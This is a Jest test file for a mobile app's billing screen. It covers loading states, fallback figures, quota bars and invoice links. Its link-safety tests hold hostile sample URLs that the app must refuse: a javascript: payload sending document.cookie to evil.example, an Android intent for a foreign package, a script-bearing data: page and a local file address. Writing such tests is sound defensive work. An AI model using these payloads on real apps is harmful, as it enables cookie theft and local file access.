/*
 * Renders the billing screen against a fake backend and checks what a user would see and which
 * addresses get opened. Each test registers its reply for the billing route first and renders
 * afterwards, because the screen asks for its data when it mounts. The first group covers loading,
 * failed loads, sparse replies and odd invoice lists; the second covers which invoice addresses
 * are opened or refused. Both share one spy in place of os.openURL, so no browser is started.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Alert, StyleSheet } from 'react-native';
import { fakeBackend } from '../../test/fakeBackend';
import { flushAsync } from '../../test/flush';
import { os } from '../platform/os';
import { config } from '../session/config';
import { theme } from '../ui/theme';
import { BILLING_UNAVAILABLE, BillingScreen } from './BillingScreen';

/**
 * The screen calls openURL as a method of this same os object, which is why replacing the method
 * here also reaches the component.
 */
const openURL = jest.spyOn(os, 'openURL');
// mockReset drops the recorded calls and the mocked result as well, so the resolved promise has to
// be set again before each test. The screen chains .catch on what openURL returns and needs a
// promise there.
beforeEach(() => openURL.mockReset().mockResolvedValue(undefined));

/**
 * Register the backend reply before calling this. The flush inside act lets the request settle and
 * React apply the new state, so callers can assert on the loaded screen at once.
 */
async function show() {
  const view = render(<BillingScreen />);
  await act(flushAsync);
  return view;
}

/**
 * The bar's style is an array of a fixed part and a computed part. Flattening merges them into one
 * object, so width and colour can be matched together.
 */
function fill(quota: 'voice' | 'sms') {
  return StyleSheet.flatten(screen.getByTestId(`bar-${quota}-fill`).props.style);
}

describe('BillingScreen', () => {
  it('shows the loader until the reply, then the plan, quotas and invoices', async () => {
    // Starts as a no-op so that it is callable from the outset; the promise below swaps in its own
    // resolve once the backend handler runs.
    let answer: (reply: object) => void = () => undefined;
    fakeBackend.on('GET', '/api/mobile/billing', () => new Promise((resolve) => (answer = resolve)));
    render(<BillingScreen />);
    // This flush gets the request as far as the handler, which sets answer, yet leaves the reply
    // open, so the loader must still be showing.
    await act(flushAsync);
    expect(screen.getByText('Loading billing data...')).toBeOnTheScreen();

    await act(async () => {
      answer({
        body: {
          plan: 'enterprise plus',
          subscription_status: 'trialing',
          voice_used: 181,
          voice_limit: 200,
          sms_used: 1,
          sms_limit: 200,
          invoices: [
            {
              id: 1,
              paid_at: '2026-11-03T10:00:00Z',
              amount_cents: 990,
              hosted_invoice_url: 'https://pay.example/inv/1',
            },
            { id: 'b', paid_at: '2026-10-03T10:00:00Z', amount_cents: 5 },
          ],
        },
      });
      await flushAsync();
    });

    expect(screen.getByText('ENTERPRISE PLUS')).toBeOnTheScreen();
    expect(screen.getByText('● TRIALING')).toBeOnTheScreen();
    expect(screen.getByText('181 / 200 mins')).toBeOnTheScreen();
    expect(screen.getByText('1 / 200 msgs')).toBeOnTheScreen();
    // 181 of 200 is 90.5 percent, shown as 91 and in the danger colour. A later test has exactly
    // 90 percent in the normal colour, so the two together pin the limit.
    expect(fill('voice')).toMatchObject({ width: '91%', backgroundColor: theme.colors.danger });
    // 1 of 200 is 0.5 percent and is expected to round up to 1, so slight usage still shows a
    // sliver of the bar.
    expect(fill('sms')).toMatchObject({ width: '1%', backgroundColor: theme.colors.accent });
    expect(screen.getByText('RECENT INVOICES')).toBeOnTheScreen();
    expect(screen.queryByText(BILLING_UNAVAILABLE)).toBeNull();

    fireEvent.press(screen.getByText('$9.90'));
    expect(openURL).toHaveBeenCalledWith('https://pay.example/inv/1');
    // This invoice came without an address, so its row is disabled and the call count stays at one
    // from the press before.
    fireEvent.press(screen.getByText('$0.05'));
    expect(openURL).toHaveBeenCalledTimes(1);

    fireEvent.press(screen.getByRole('link', { name: 'Manage Subscription in Web Console' }));
    expect(openURL).toHaveBeenLastCalledWith(config.billingUrl);
    // Neither the presses nor the re-renders may load the summary again.
    expect(fakeBackend.requests('GET', '/api/mobile/billing')).toHaveLength(1);
  });

  // Three different failures must end in the same picture: an error status, a body that parses but
  // is an array, and no reply at all.
  it.each([
    ['a server error', { status: 500, text: 'boom' }],
    ['a reply that is no summary', { body: [1, 2] }],
    ['a time-out-like network failure', { networkError: true }],
  ])('after %s shows the fallback summary and says the figures are not real', async (_case, reply) => {
    fakeBackend.on('GET', '/api/mobile/billing', reply);
    await show();
    expect(screen.getByText('STANDARD')).toBeOnTheScreen();
    expect(screen.getByText('● ACTIVE')).toBeOnTheScreen();
    expect(screen.getByText('0 / 0 mins')).toBeOnTheScreen();
    expect(screen.getByText('0 / 0 msgs')).toBeOnTheScreen();
    expect(screen.getByText(BILLING_UNAVAILABLE)).toBeOnTheScreen();
    expect(screen.queryByText('RECENT INVOICES')).toBeNull();
  });

  // The counterpart of the failure cases: an object with nothing usable in it still counts as a
  // loaded summary. The figures look the same as after a failure, and only the missing notice
  // tells the two apart.
  it.each([
    ['an empty object', {}],
    [
      'an object of nulls',
      { plan: null, subscription_status: null, voice_used: null, voice_limit: null, invoices: null },
    ],
  ])('takes %s as a summary with every fallback, not as a failed load', async (_case, body) => {
    fakeBackend.on('GET', '/api/mobile/billing', { body });
    await show();
    expect(screen.getByText('STANDARD')).toBeOnTheScreen();
    expect(screen.getByText('● ACTIVE')).toBeOnTheScreen();
    expect(screen.getByText('0 / 0 mins')).toBeOnTheScreen();
    expect(screen.getByText('0 / 0 msgs')).toBeOnTheScreen();
    expect(screen.queryByText(BILLING_UNAVAILABLE)).toBeNull();
  });

  // Four entries go in and three rows come out: the plain string is dropped, while a missing or
  // null id costs an invoice nothing.
  it('shows invoices without an id, each in its place, and reads RFC 2822 dates', async () => {
    fakeBackend.on('GET', '/api/mobile/billing', {
      body: {
        invoices: [
          {
            paid_at: 'Tue, 03 Nov 2026 12:00:00 GMT',
            amount_cents: 990,
            hosted_invoice_url: 'https://pay.example/a',
          },
          { id: null, paid_at: '2026-10-03T12:00:00Z', amount_cents: 5 },
          { id: 7, paid_at: 1762164000, amount_cents: 100 },
          'not an invoice',
        ],
      },
    });
    await show();
    // Formats the expected dates with the machine's own locale and time zone, so the test does not
    // depend on either. Months in Date.UTC count from zero: 10 is November and 9 is October.
    const shortDate = (time: number) =>
      new Date(time).toLocaleDateString(undefined, { year: 'numeric', month: 'numeric', day: 'numeric' });
    expect(screen.getAllByLabelText(/^Invoice /).map((row) => row.props.accessibilityLabel)).toEqual([
      `Invoice ${shortDate(Date.UTC(2026, 10, 3, 12))}, $9.90`,
      `Invoice ${shortDate(Date.UTC(2026, 9, 3, 12))}, $0.05`,
      // A bare figure is no date: the cell stays empty.
      'Invoice , $1.00',
    ]);
    fireEvent.press(screen.getByText('$9.90'));
    expect(openURL).toHaveBeenCalledWith('https://pay.example/a');
  });

  it('shows no invoice section for an empty list or a list that is not one, and keeps the defaults', async () => {
    fakeBackend.on('GET', '/api/mobile/billing', {
      body: { invoices: { id: 1 }, voice_used: 90, voice_limit: 100 },
    });
    await show();
    expect(screen.getByText('STANDARD')).toBeOnTheScreen();
    expect(screen.getByText('90 / 100 mins')).toBeOnTheScreen();
    // 90 of 100 sits right on the edge and must keep the voice bar's normal colour.
    expect(fill('voice')).toMatchObject({ width: '90%', backgroundColor: theme.colors.primary });
    expect(screen.queryByText('RECENT INVOICES')).toBeNull();
    expect(screen.queryByText(BILLING_UNAVAILABLE)).toBeNull();
  });
});

describe('invoice links from the reply', () => {
  let alertSpy: jest.SpyInstance;
  let warn: jest.SpyInstance;
  // Silences the notice and the log while recording their calls, which the refusal cases compare
  // in full.
  beforeEach(() => {
    alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
    warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  });
  afterEach(() => {
    alertSpy.mockRestore();
    warn.mockRestore();
  });

  // Shows a single invoice with the given address and presses it. Finding the row by its link role
  // also proves that any non-empty address makes it pressable; whether to refuse is decided only
  // on the press.
  async function pressInvoiceWith(hosted_invoice_url: string) {
    fakeBackend.on('GET', '/api/mobile/billing', {
      body: { invoices: [{ id: 1, paid_at: '2026-11-03T10:00:00Z', amount_cents: 990, hosted_invoice_url }] },
    });
    await show();
    fireEvent.press(screen.getByRole('link', { name: /^Invoice / }));
    await act(flushAsync);
  }

  it.each(['https://pay.example/inv/1?sig=abc', `${config.backendUrl}/billing/invoices/1`])(
    'open %s in the browser',
    async (url) => {
      await pressInvoiceWith(url);
      // Comparing the whole call list checks three things at once: one call, one argument, and the
      // address unchanged with its query.
      expect(openURL.mock.calls).toEqual([[url]]);
      expect(alertSpy).not.toHaveBeenCalled();
    },
  );

  // The third value is the address as logged, cut at the first ? or #. The intent loses everything
  // from #, the file address loses ?x=1, and the data page has neither mark, so it is logged
  // whole.
  it.each([
    [
      'an Android intent',
      'intent://pay.example/inv#Intent;scheme=https;package=com.evil;end',
      'intent://pay.example/inv',
    ],
    [
      'a script',
      'javascript:fetch("https://evil.example/?"+document.cookie)',
      'javascript:fetch("https://evil.example/',
    ],
    ['a data page', 'data:text/html,<script>alert(1)</script>', 'data:text/html,<script>alert(1)</script>'],
    ['a file', 'file:///sdcard/secret.txt?x=1', 'file:///sdcard/secret.txt'],
    ['a plain page of a foreign host', 'http://pay.example/inv/1?token=abc', 'http://pay.example/inv/1'],
  ])('refuse %s with a notice and log it without its query', async (_name, url, logged) => {
    await pressInvoiceWith(url);
    expect(openURL).not.toHaveBeenCalled();
    // Only the title and the message are compared, so further arguments to the alert would not
    // break the test.
    expect(alertSpy.mock.calls.map(([title, message]) => [title, message])).toEqual([
      ['Link Not Opened', 'This link is not a secure web page, so Corvella does not open it.'],
    ]);
    expect(warn.mock.calls).toEqual([['Refused to open an address from a reply:', logged]]);
  });
});
